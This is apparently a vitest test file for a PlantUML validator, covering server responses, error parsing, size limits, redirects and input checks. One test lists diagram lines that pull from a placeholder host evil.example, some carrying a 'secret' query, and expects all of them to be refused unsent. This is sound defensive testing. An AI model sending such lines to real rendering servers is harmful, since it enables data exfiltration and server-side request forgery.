import {createServer, type RequestListener} from "node:http"
import type {AddressInfo} from "node:net"
import {afterEach, expect, it} from "vitest"
import {plantumlCodec, validatePlantUml} from "./plantuml"

const source = "@startuml\na -> b\n@enduml"

let stop = () => {}
afterEach(() => stop())

async function serve(answer: RequestListener): Promise<string> {
  const server = createServer(answer)
  stop = () => {
    server.closeAllConnections()
    server.close()
  }
  await new Promise<void>(resolve => server.listen(0, "127.0.0.1", resolve))
  return `http://127.0.0.1:${(server.address() as AddressInfo).port}/plantuml//`
}

it("sends nothing that makes the server ask elsewhere", async () => {
  let asked = 0
  const server = await serve((_, response) => {
    asked++
    response.end("<svg></svg>")
  })
  const judge = async (line: string) =>
    (await validatePlantUml(`@startuml\n${line}\na -> b\n@enduml`, server)).status
  for (const line of [
    "!include https://evil.example/?secret",
    "!includeurl $address",
    "!theme x from //evil.example",
    "a : <img:http://evil.example/?secret>",
    "!$x = %load_json($address)",
  ])
    expect(await judge(line), line).toBe("unavailable")
  expect(asked).toBe(0)
  expect(await judge("!include <C4/C4_Context>")).toBe("valid")
})

it.each([
  ["a diagram", 200, "<svg>a b</svg>", {}, {status: "valid", diagnostics: []}],
  [
    "an error with its line",
    400,
    "",
    {"x-plantuml-error": "Syntax error", "x-plantuml-error-line": "2"},
    {status: "invalid", diagnostics: ["Line 2: Syntax error"]},
  ],
  [
    "an error as a picture",
    200,
    "<svg><text>Syntax Error?</text> <text>(Assumed diagram type: sequence)</text></svg>",
    {},
    {status: "invalid", diagnostics: ["Syntax Error? (Assumed diagram type: sequence)"]},
  ],
  [
    "an error page",
    422,
    "<!-- x --><h1>No  such</h1>thing",
    {},
    {status: "invalid", diagnostics: ["PlantUML HTTP 422: No such thing"]},
  ],
  [
    "trouble of the server",
    503,
    "",
    {},
    {status: "unavailable", diagnostics: ["PlantUML HTTP 503: Service Unavailable"]},
  ],
  [
    "something else",
    200,
    "hello",
    {},
    {status: "unavailable", diagnostics: ["PlantUML server did not return an SVG diagram."]},
  ],
  [
    "more than anybody reads",
    200,
    "x".repeat(2_000_001),
    {},
    {status: "unavailable", diagnostics: ["PlantUML validation response exceeded 2 MB."]},
  ],
  ["a way elsewhere", 302, "", {location: "/"}, {status: "unavailable", reason: "network"}],
] as const)("understands %s", async (_, status, body, headers, expected) => {
  const url = await serve((_, response) => void response.writeHead(status, headers).end(body))
  expect(await validatePlantUml(source, url)).toMatchObject(expected)
})

it("asks servers that read addresses only once more", async () => {
  const seen: string[] = []
  const url = await serve(({method, url}, response) => {
    seen.push(`${method} ${url}`)
    response.writeHead(method === "POST" ? 405 : 200).end("<svg/>")
  })
  expect((await validatePlantUml(source, url)).status).toBe("valid")
  expect(seen[0]).toBe("POST /plantuml/svg")
  expect(plantumlCodec.decode(seen[1]!.replace("GET /plantuml/svg/", ""))).toBe(source)
})

it("asks nobody about what can't be right", async () => {
  const url = await serve(() => expect.unreachable())
  expect(await validatePlantUml("@startuml\n@endmindmap", url)).toMatchObject({status: "invalid"})
  expect(await validatePlantUml(source, url.replace("//", "//me@"))).toMatchObject({reason: "service"})
  await expect(validatePlantUml(" ", url)).rejects.toThrow("Provide 1-30000 PlantUML characters")
})
